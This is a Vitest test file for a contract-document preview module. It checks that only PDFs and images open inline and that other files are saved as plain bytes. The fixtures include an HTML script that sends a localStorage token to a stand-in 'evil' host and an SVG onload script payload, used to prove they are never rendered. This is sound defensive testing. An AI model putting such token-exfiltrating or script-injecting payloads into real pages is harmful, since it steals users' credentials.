import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { useTestServices } from '@/kit/services'
import type { TestServices } from '@/kit/services'

const ui = vi.hoisted(() => ({ log: [] as string[] }))
vi.mock('@/kit/ui', () => ({
  holdLoading: (t: string) => {
    ui.log.push('show:' + t)
    return () => ui.log.push('hide')
  },
  toast: (t: string) => ui.log.push('toast:' + t),
}))

import { documentKind, openDocument, previewDocument, saveDocument, sniffKind } from './document'

const PDF = '%PDF-1.4\n%\xe2\xe3\xcf\xd3\n1 0 obj'
const PNG = new Uint8Array([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a])
const HTML = '<!doctype html><script>fetch("//evil/?t=" + localStorage.getItem("kv:token"))</script>'

let t: TestServices

/** Serves `body` to the download service, which still records the call. */
function serve(body: BlobPart) {
  const record = t.download
  t.download = async (u) => {
    await record(u)
    return { status: 200, file: new Blob([body]) }
  }
}

beforeEach(() => {
  ui.log.length = 0
  t = useTestServices()
  serve(PDF)
})
afterEach(() => vi.restoreAllMocks())

describe('contract preview', () => {
  it('closes the indicator once the document is open', async () => {
    const open = vi.fn(() => true)
    expect(await previewDocument('http://h/file/c.pdf', 'c.pdf', open)).toBe(true)
    expect(t.calls.find((c) => c.name === 'download')?.args[0]).toBe('http://h/file/c.pdf')
    expect(open).toHaveBeenCalledOnce()
    expect(ui.log).toEqual(['show:加载中', 'hide'])
  })

  it.each([
    ['a failed status', async () => ({ status: 404 }), '合同下载失败'],
    ['no connection', async () => Promise.reject(new Error('offline')), '合同下载失败'],
  ])('closes the indicator and says so after %s', async (_n, download, text) => {
    t.download = download
    const open = vi.fn(() => true)
    expect(await previewDocument('u', 'c.pdf', open)).toBe(false)
    expect(open).not.toHaveBeenCalled()
    expect(ui.log).toEqual(['show:加载中', 'hide', 'toast:' + text])
  })

  it.each([
    ['refuses', () => false],
    [
      'throws',
      () => {
        throw new Error('no viewer')
      },
    ],
  ])('closes the indicator and says so when the viewer %s', async (_n, open) => {
    expect(await previewDocument('u', 'c.pdf', open)).toBe(false)
    expect(ui.log).toEqual(['show:加载中', 'hide', 'toast:合同打开失败'])
  })

  it.each([
    ['a PDF', 'contracts/c.PDF', PDF, 'open'],
    ['a picture', 'contracts/scan.jpeg', new Uint8Array([0xff, 0xd8, 0xff, 0xe0]), 'open'],
    ['a PNG', 'contracts/scan.png', PNG, 'open'],
    ['an HTML file', 'contracts/c.html', HTML, 'save'],
    ['an SVG picture, which can hold script', 'contracts/c.svg', '<svg onload="alert(1)"/>', 'save'],
    ['a Word file', 'contracts/c.docx', 'PK\x03\x04', 'save'],
    ['HTML named as a PDF', 'contracts/c.pdf', HTML, 'save'],
    ['a picture named as a PDF', 'contracts/c.pdf', PNG, 'save'],
  ])('shows only PDFs and pictures, by name and by content: %s is %sed', async (_n, name, body, outcome) => {
    serve(body)
    const open = vi.fn(() => true)
    const save = vi.fn()
    const url = 'http://h/file/' + name
    expect(await previewDocument(url, name, open, save)).toBe(outcome === 'open')
    if (outcome === 'open') {
      expect(open).toHaveBeenCalledWith(url)
      expect(save).not.toHaveBeenCalled()
    } else {
      expect(open).not.toHaveBeenCalled()
      expect(save).toHaveBeenCalledWith(expect.any(Blob), name)
    }
    expect(ui.log).toEqual(['show:加载中', 'hide'])
  })

  it('types the file by its name', () => {
    expect(documentKind('store/contract-12.PDF')).toBe('pdf')
    expect(documentKind('noext')).toBeNull()
    expect(documentKind('scan.webp?v=2')).toBe('image')
    expect(sniffKind(new TextEncoder().encode('GIF89a'))).toBe('image')
    expect(sniffKind(new TextEncoder().encode('<html>'))).toBeNull()
  })
})

describe('contract views', () => {
  it('opens the file where it lives, without an opener or a referrer', () => {
    const spy = vi.spyOn(window, 'open').mockReturnValue(null)
    expect(openDocument('http://files.example/file/c.pdf')).toBe(true)
    expect(spy).toHaveBeenCalledWith('http://files.example/file/c.pdf', '_blank', 'noopener,noreferrer')
  })

  it('saves any other file as plain bytes under its own name', async () => {
    let saved: Blob | undefined
    vi.spyOn(URL, 'createObjectURL').mockImplementation((b) => ((saved = b as Blob), 'blob:saved'))
    const click = vi.spyOn(HTMLAnchorElement.prototype, 'click').mockImplementation(function (this: HTMLAnchorElement) {
      expect(this.download).toBe('c.html')
      expect(this.getAttribute('href')).toBe('blob:saved')
    })
    saveDocument(new Blob([HTML], { type: 'text/html' }), 'contracts/c.html')
    expect(click).toHaveBeenCalledOnce()
    expect(saved?.type).toBe('application/octet-stream')
    expect(await saved?.text()).toBe(HTML)
  })
})
